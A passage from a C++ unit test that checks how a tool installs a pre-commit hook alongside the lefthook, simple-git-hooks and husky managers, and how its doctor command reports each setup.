       repo_ / ".git" / "hooks", "call_lefthook run", CheckStatus::PASS, repo_ / "lefthook.yml"},
      {"simple-git-hooks keeping unused hooks",
       [&] {
         write(repo_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\n# simple-git-hooks\nnpx lint-staged\n", 0755);
         write(repo_ / "package.json",
               R"({"devDependencies": {"simple-git-hooks": "^2"}, "simple-git-hooks": {"pre-commit": "npx lint-staged", "preserveUnused": true}})");
       },
       repo_ / ".git" / "hooks", "npx lint-staged", CheckStatus::PASS},
      {"simple-git-hooks deleting unused hooks",
       [&] {
         write(repo_ / ".git" / "hooks" / "pre-commit", "#!/bin/sh\n# simple-git-hooks\nnpx lint-staged\n", 0755);
         // The list keeps only pre-push, and post-commit is neither configured nor listed, so the
         // manager may delete that hook later. The installation still works now, hence a warning
         // in the manager's row while the git hooks row passes.
         write(repo_ / "package.json",
               R"({"devDependencies": {"simple-git-hooks": "^2"}, "simple-git-hooks": {"pre-commit": "npx lint-staged", "preserveUnused": ["pre-push"]}})");
       },
       repo_ / ".git" / "hooks", "npx lint-staged", CheckStatus::WARN},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    // Removes what the previous manager left behind, so the next case is not taken for it.
    fs::remove_all(repo_ / ".husky");
    fs::remove_all(repo_ / ".git" / "hooks");
    fs::remove_all(repo_ / "package.json");
    // Only the husky case sets this value. Where there is nothing to unset, git reports a failure,
    // and the result is deliberately not checked.
    git({"config", "--unset-all", "core.hooksPath"});
    c.arrange();
    Transcript transcript;
    transcript.answers.push_back("1");
    install_guardrails(repo_, {.hooks = true, .yes = false}, transcript);
    // Stops at the colon because the wording after it may differ between managers; the
    // conversation is printed if no such message was said.
    EXPECT_TRUE(transcript.said_text("success: Pre-commit hook: ")) << core::join(transcript.said, "\n");
    std::string pre = read(c.hooks / "pre-commit");
    EXPECT_NE(read(c.step_file.empty() ? c.hooks / "pre-commit" : c.step_file).find(services::TRELBO_MARKER),
              std::string::npos);
    EXPECT_NE(pre.find(c.kept), std::string::npos);
    std::vector<DoctorCheck> rows = doctor();
    EXPECT_EQ(rows[0].status, CheckStatus::PASS) << rows[0].detail;
    // Compares the whole row, so the doctor has to name the folder where the blocks landed and
    // offer no fix. For lefthook that is still .git/hooks, although the check itself is in
    // lefthook.yml.
    EXPECT_EQ(rows[1], (DoctorCheck{"git_hooks", "git hooks", CheckStatus::PASS, c.hooks.string(), ""}));
    EXPECT_EQ(rows[4].status, CheckStatus::PASS) << rows[4].detail;
    // The only expectation on a doctor row whose status differs between the cases.
    EXPECT_EQ(rows[5].status, c.manager) << rows[5].detail;
  }
}

}  // namespace
}  // namespace trelbo::services
